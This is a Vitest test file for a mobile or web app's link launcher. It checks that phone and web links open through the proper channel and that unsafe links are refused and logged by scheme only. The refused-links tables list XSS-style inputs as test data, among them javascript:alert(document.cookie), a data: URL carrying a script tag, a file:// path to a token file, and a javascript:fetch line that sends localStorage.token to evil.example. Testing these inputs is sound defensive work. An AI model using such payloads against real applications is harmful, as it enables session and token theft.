/*
 * Tests which links launch() opens, by what means, and what it logs when it refuses or fails. No
 * page or dialler really opens: window.open, the anchor click and the Capacitor browser plug-in
 * are replaced, and each records its addresses or follows what the test sets. Phone links are
 * expected to go through an anchor click, web links through window.open, or through the plug-in
 * when a native Capacitor shell is present. The recording arrays and the log sink are set up anew
 * before each test.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { canLaunch, launch } from './launcher';
import { ZUBLog } from './log';

/**
 * vi.mock is moved above the imports, so the object its factory uses must be hoisted with it. The
 * factory reads browser.open at call time, which lets a test swap the function later.
 */
const browser = vi.hoisted(() => ({ open: async (_options: { url: string }) => {} }));
vi.mock('@capacitor/browser', () => ({
  Browser: { open: (options: { url: string }) => browser.open(options) },
}));

const consoleSink = ZUBLog.sink;
let errors: string[];
let opened: string[];
let followed: string[];

beforeEach(() => {
  errors = [];
  opened = [];
  followed = [];
  // Only error lines are kept, so the counts below ignore lines of other levels.
  ZUBLog.sink = (level, line) => level === 'error' && errors.push(line);
  vi.spyOn(window, 'open').mockImplementation((url) => {
    opened.push(String(url));
    // Any object will do as the opened window; null would mean that the browser blocked it.
    return {} as Window;
  });
  // A plain function and not an arrow, because `this` has to be the clicked anchor, whose resolved
  // href is recorded.
  vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
    followed.push(this.href);
  });
});
afterEach(() => {
  ZUBLog.sink = consoleSink;
  // Without this the tests that follow would still look as if they ran in the native shell.
  delete (globalThis as { Capacitor?: unknown }).Capacitor;
});

describe('allowed links', () => {
  // The expected href is in the URL parser's form: scheme and host in lower case, and a slash for
  // the empty path, as the last row shows.
  it.each([
    { text: 'tel:13800000000', way: 'followed', href: 'tel:13800000000' },
    {
      text: 'https://download.ycsg.example/app.apk',
      way: 'opened',
      href: 'https://download.ycsg.example/app.apk',
    },
    { text: 'http://www.ycsg.example/news?id=1', way: 'opened', href: 'http://www.ycsg.example/news?id=1' },
    { text: 'HTTPS://WWW.YCSG.EXAMPLE', way: 'opened', href: 'https://www.ycsg.example/' },
  ])('$text is $way', async ({ text, way, href }) => {
    expect(await canLaunch(text)).toBe(true);
    expect(await launch(text)).toBe(true);
    expect(way === 'followed' ? followed : opened).toEqual([href]);
    // The other list must stay empty, so a link that is both clicked and opened fails.
    expect(way === 'followed' ? opened : followed).toEqual([]);
    expect(errors).toEqual([]);
  });

  it('cuts the opened page off from the app', async () => {
    const page = { opener: window } as unknown as Window;
    vi.mocked(window.open).mockReturnValue(page);
    await launch('https://www.ycsg.example/');
    // With opener set to null the new page has no handle through which it could steer the app's
    // window.
    expect(page.opener).toBeNull();
  });
});

describe('refused links', () => {
  // The rows with a leading blank or a tab inside the scheme matter because URL parsing removes
  // both and still arrives at "javascript:". Paths without a scheme and the broken host do not
  // parse as absolute URLs at all.
  it.each([
    'javascript:alert(document.cookie)',
    'JavaScript:alert(1)',
    ' javascript:alert(1)',
    'java\tscript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'file:///data/data/app/shared_prefs/token.xml',
    'blob:https://www.ycsg.example/0b6e',
    'intent://scan/#Intent;scheme=zxing;package=com.example;end',
    'ycsg://goods/detail?id=1',
    'weixin://dl/business',
    '/goods/detail?id=1',
    'goods/detail',
    '//evil.example/x',
    'tel 13800000000',
    'https://[broken',
  ])('%j is refused, logged and never opened', async (text) => {
    expect(await canLaunch(text)).toBe(false);
    expect(await launch(text)).toBe(false);
    expect(opened).toEqual([]);
    expect(followed).toEqual([]);
    // One line comes from canLaunch and one from launch, as each checks the link for itself.
    expect(errors).toHaveLength(2);
    expect(errors[0]).toMatch(/launcher refused/);
  });

  it('logs the scheme of a refused link, never the rest of it', async () => {
    await launch('javascript:fetch("https://evil.example/?t="+localStorage.token)');
    expect(errors).toHaveLength(1);
    expect(errors[0]).toContain('"javascript:"');
    // The rest of a link can carry private data, so the log may name the scheme only.
    expect(errors[0]).not.toContain('evil.example');
  });
});

describe('failures', () => {
  it('gives false for an empty text without asking the platform or logging', async () => {
    expect(await canLaunch('')).toBe(false);
    expect(await launch('')).toBe(false);
    expect(opened).toEqual([]);
    expect(followed).toEqual([]);
    expect(errors).toEqual([]);
  });

  it('gives false when the browser blocks the new page', async () => {
    // window.open returns null, without throwing, when a pop-up is blocked, so that result has to
    // be checked as well.
    vi.mocked(window.open).mockReturnValue(null);
    expect(await launch('https://www.ycsg.example/')).toBe(false);
  });

  it.each([
    {
      text: 'https://www.ycsg.example/',
      // Wrapped in a function because the table is built before beforeEach has put the spies in
      // place.
      breakPlatform: () =>
        vi.mocked(window.open).mockImplementation(() => {
          throw new Error('denied');
        }),
    },
    {
      text: 'tel:13800000000',
      breakPlatform: () =>
        vi.mocked(HTMLAnchorElement.prototype.click).mockImplementation(() => {
          // The number is in the message on purpose: the check on the log fails if the error's
          // text is copied there.
          throw new Error('no dialler for tel:13800000000');
        }),
    },
  ])('swallows an error while opening $text and gives false', async ({ text, breakPlatform }) => {
    breakPlatform();
    expect(await launch(text)).toBe(false);
    expect(errors).toHaveLength(1);
    expect(errors[0]).not.toContain('13800000000');
  });

  it('opens web pages in the Android shell through the browser plug-in, and gives false when it fails', async () => {
    // Must be set before launch() is called, as it marks the run as a native one.
    (globalThis as { Capacitor?: unknown }).Capacitor = { isNativePlatform: () => true };
    const asked: string[] = [];
    browser.open = async ({ url }) => {
      asked.push(url);
    };
    expect(await launch('https://www.ycsg.example/app.apk')).toBe(true);
    expect(asked).toEqual(['https://www.ycsg.example/app.apk']);
    expect(opened).toEqual([]);

    // The plug-in reports failure by a rejected promise, so launch() has to wait for it before it
    // can answer.
    browser.open = async () => Promise.reject(new Error('no browser'));
    expect(await launch('https://www.ycsg.example/app.apk')).toBe(false);
  });
});
